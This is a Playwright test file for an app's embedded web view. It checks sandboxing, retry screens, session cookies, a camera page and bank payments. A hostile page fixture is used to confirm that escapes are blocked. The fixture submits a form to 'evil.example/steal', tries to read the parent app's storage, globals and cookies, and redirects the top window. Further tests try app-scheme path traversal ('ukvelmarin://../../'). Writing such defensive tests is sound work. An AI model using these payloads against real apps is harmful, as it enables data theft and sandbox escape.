// Server pages in the browser's web view against the stand-in on the app's own origin: a hostile
// page stays inside its sandbox, the app scheme never climbs out of the server base, a page that
// cannot load says so with "Повторить", and the signed-in pages (polls, the bank, a camera) work
// through the view's fetches and messages.
import type { Page } from '@playwright/test';
import { test, expect, login, backKey, payOnStandInBank, viewHandledPageMessages, viewMark } from './fixtures';

const VIEW = '[data-testid="in-app-web-view"] iframe';
const view = (page: Page) => page.frameLocator(VIEW);
const REQUISITES = 'webview/public/requisites/';

async function openRequisites(page: Page): Promise<void> {
  await page.goto('./');
  await page.getByText('Реквизиты', { exact: true }).click();
  await expect(page.getByTestId('in-app-wv-page')).toBeVisible();
}

async function logInAsA(page: Page): Promise<void> {
  await page.goto('./');
  await login(page, '9161234567', 'velmarin1');
  await expect(page.getByTestId('lic-card').first()).toBeVisible();
}

const tile = (page: Page, title: string) => page.locator(`[data-testid="tile"][data-tile="${title}"]`).getByRole('button').last();

/** A requisites page that tries everything a page must not do to the app around it. */
const HOSTILE = `<!doctype html><html><head><meta charset="utf-8"><title>x</title></head><body><h1>Реквизиты</h1>
<form id="top-form" target="_top" action="https://evil.example/steal" method="get"><input name="a" value="1"></form>
<script>
  const r = {};
  const tryIt = (k, f) => { try { r[k] = f(); } catch (e) { r[k] = 'blocked'; } };
  tryIt('idb', () => typeof parent.indexedDB.open);
  tryIt('app', () => typeof parent.__velmarin + typeof parent.__velmarinBack);
  tryIt('doc', () => parent.document.title);
  tryIt('cookie', () => document.cookie);
  tryIt('storage', () => localStorage.length);
  tryIt('top', () => { top.location.href = 'https://evil.example/top'; return 'moved'; });
  document.body.dataset.result = JSON.stringify(r);
</script></body></html>`;

test.describe('server pages in the web view', () => {
  test('a hostile requisites page reads nothing of the app and cannot move the top window', async ({ page, stand, pageErrors: _e }) => {
    await stand.fail({ path: REQUISITES, status: 200, body: HOSTILE });
    await openRequisites(page);
    const appUrl = page.url();
    await expect(view(page).locator('body')).toHaveAttribute('data-result', /.+/);
    const r = JSON.parse((await view(page).locator('body').getAttribute('data-result'))!);
    expect(r).toEqual({ idb: 'blocked', app: 'blocked', doc: 'blocked', cookie: 'blocked', storage: 'blocked', top: 'blocked' });
    // A form aimed at the top window, window.open and a link with target "_top": the view loads
    // them in place or not at all; the app's window stays where it was.
    const frame = await (await page.locator(VIEW).elementHandle())!.contentFrame();
    // The mark is posted by the same script: the view may replace the frame for what it asked.
    const mark = await viewMark(page);
    await frame!.evaluate((id) => {
      (document.getElementById('top-form') as HTMLFormElement).requestSubmit();
      window.open('https://evil.example/popup', '_top');
      parent.postMessage(id, '*');
    }, mark.id);
    await mark.handled();
    expect(page.url()).toBe(appUrl);
    await expect(page.getByTestId('in-app-wv-page')).toBeVisible();
    expect(await page.evaluate(() => document.title)).not.toBe('x');
  });

  test('"ukvelmarin://../../" and its encoded forms load nothing: the app never shows inside the view', async ({ page, stand, pageErrors: _e }) => {
    await openRequisites(page);
    await expect(view(page).locator('h1')).toHaveText('ООО «УК Вельмарин»');
    const frame = await (await page.locator(VIEW).elementHandle())!.contentFrame();
    const before = (await stand.log()).length;
    for (const href of ['ukvelmarin://../../', 'ukvelmarin://%2e%2e/%2e%2e/index.html', 'ukvelmarin:..\\..\\']) {
      await frame!.evaluate((h) => {
        const a = document.createElement('a');
        a.href = h;
        a.textContent = 'climb';
        document.body.prepend(a);
        a.click();
        a.remove();
      }, href);
    }
    await viewHandledPageMessages(page, frame!);
    await expect(view(page).locator('h1')).toHaveText('ООО «УК Вельмарин»');
    expect(await view(page).locator('#app-root').count()).toBe(0);
    expect((await stand.log()).length).toBe(before);
  });

  for (const failure of [
    { how: 'a 500', rule: { status: 500, body: '<h1>Internal Server Error</h1>' } },
    { how: 'a dropped connection', rule: { drop: true } },
  ]) {
    test(`${failure.how} on the requisites page shows "Сервер временно недоступен" with "Повторить"; the back arrow still closes it`, async ({
      page,
      stand,
      pageErrors: _e,
    }) => {
      await stand.fail({ path: REQUISITES, ...failure.rule });
      await openRequisites(page);
      const failed = page.getByTestId('web-view-failed');
      await expect(failed).toContainText('Сервер временно недоступен');
      await expect(page.getByTestId('wait-screen')).toHaveCount(0);
      await stand.clearFail();
      await failed.getByText('Повторить', { exact: true }).click();
      await expect(view(page).locator('h1')).toHaveText('ООО «УК Вельмарин»');
      await expect(failed).toHaveCount(0);
      // Failed again, then closed with the back arrow.
      await page.getByTestId('in-app-wv-page').getByRole('button').first().click();
      await expect(page.getByTestId('in-app-wv-page')).toHaveCount(0);
      await stand.fail({ path: REQUISITES, ...failure.rule });
      await page.getByText('Реквизиты', { exact: true }).click();
      await expect(failed).toBeVisible();
      await page.getByTestId('in-app-wv-page').getByRole('button').first().click();
      await expect(page.getByTestId('in-app-wv-page')).toHaveCount(0);
    });
  }

  test('"Повторить" after a failed link of a shown page loads that link\'s address again, not the first page', async ({ page, stand, pageErrors: _e }) => {
    await openRequisites(page);
    await expect(view(page).locator('h1')).toHaveText('ООО «УК Вельмарин»');
    await stand.fail({ path: 'webview/public/payment-rules/', status: 503, times: 1 });
    await view(page).getByText('Правила оплаты', { exact: true }).click();
    await expect(page.getByTestId('web-view-failed')).toContainText('Сервер временно недоступен');
    await page.getByTestId('web-view-failed').getByText('Повторить', { exact: true }).click();
    await expect(view(page).locator('h1')).toHaveText('Правила оплаты');
  });

  test('offline, a failed load says the connection is gone', async ({ page, stand: _s, pageErrors: _e }) => {
    // Opened once online, so that the page's code is there.
    await openRequisites(page);
    await expect(view(page).locator('h1')).toHaveText('ООО «УК Вельмарин»');
    await page.getByTestId('in-app-wv-page').getByRole('button').first().click();
    await expect(page.getByTestId('in-app-wv-page')).toHaveCount(0);
    await page.context().setOffline(true);
    await page.getByText('Реквизиты', { exact: true }).click();
    await expect(page.getByTestId('web-view-failed')).toContainText('Пропал Интернет');
    await page.context().setOffline(false);
    await page.getByTestId('web-view-failed').getByText('Повторить', { exact: true }).click();
    await expect(view(page).locator('h1')).toHaveText('ООО «УК Вельмарин»');
  });

  test('the polls page is signed in by its first load only, and an answer keeps the session by its cookie', async ({ page, stand, pageErrors: _e }) => {
    await logInAsA(page);
    await tile(page, 'Опросы УК').click();
    await expect(page.getByTestId('opros-page')).toBeVisible();
    const card = view(page).locator('form.card').first();
    await expect(card).toBeVisible();
    await card.locator('input[type="radio"]').first().check();
    await card.getByText('Ответить').click();
    await expect(view(page).getByText('Спасибо, ваш голос учтён!')).toBeVisible();
    const polls = (await stand.log()).filter((e) => e.path === 'webview/polls/');
    expect(polls.map((e) => [e.method, typeof (e as any).auth])).toEqual([
      ['GET', 'string'],
      ['POST', 'undefined'],
    ]);
    await backKey(page);
    await expect(page.getByTestId('opros-page')).toHaveCount(0);
  });

  test('a logout ends the polls session: its HttpOnly cookie is gone, the server refuses it, other cookies of the origin stay', async ({
    page,
    stand,
    request,
    pageErrors: _e,
  }) => {
    await logInAsA(page);
    await tile(page, 'Опросы УК').click();
    await expect(view(page).locator('form.card').first()).toBeVisible();
    const cookie = async (name: string) => (await page.context().cookies()).find((c) => c.name === name);
    const session = await cookie('stand_polls');
    expect(session?.httpOnly).toBe(true);
    const sandbox = (await cookie('stand_sandbox'))!.value;
    const pollsWith = (value: string) =>
      request.get('lk/webview/polls/?lic_id=7001', { headers: { cookie: `stand_polls=${value}; stand_sandbox=${sandbox}` } });
    expect((await pollsWith(session!.value)).status()).toBe(200);

    await backKey(page);
    await expect(page.getByTestId('opros-page')).toHaveCount(0);
    await page.getByText('Профиль', { exact: true }).last().click();
    await page.getByText('Выйти из аккаунта', { exact: true }).click();
    await expect(page.getByTestId('autorize-page')).toBeVisible();
    await expect.poll(() => cookie('stand_polls')).toBeUndefined();
    expect((await pollsWith(session!.value)).status()).toBe(401);
    expect((await cookie('stand_sandbox'))?.value).toBe(sandbox);
    expect((await stand.log()).filter((e) => e.path === 'webview/polls/logout/').map((e) => [e.method, e.status])).toEqual([['POST', 204]]);
  });

  test('a camera\'s stream page ends the wait screen when loaded and can call "authWebviewPageStatus"', async ({ page, stand: _s, pageErrors: _e }) => {
    await logInAsA(page);
    await tile(page, 'Камеры').click();
    await page.getByTestId('camera-cell').first().click();
    await expect(view(page).locator('h1')).toContainText('Камера');
    await expect(page.getByTestId('wait-screen')).toHaveCount(0);
    const frame = await (await page.locator(VIEW).elementHandle())!.contentFrame();
    expect(await frame!.evaluate(() => (window as any).velmarinApp.callHandler('authWebviewPageStatus', { any: 1 }))).toBe(true);
  });

  test('the bank page pays through its form and its app-scheme link returns to the result page; its back arrow closes both pages', async ({
    page,
    stand: _s,
    pageErrors: _e,
  }) => {
    await logInAsA(page);
    await tile(page, 'Начисления').click();
    await page.getByTestId('nach-row').first().click();
    await page.getByTestId('pay-button').getByRole('button').click();
    await page.getByTestId('pay-online').getByRole('button').click();
    await payOnStandInBank(page);
    await page.getByTestId('in-app-wv-page').getByRole('button').first().click();
    await expect(page.getByTestId('pay-page')).toHaveCount(0);
    await expect(page.getByTestId('nach-detail-page')).toBeVisible();
  });
});
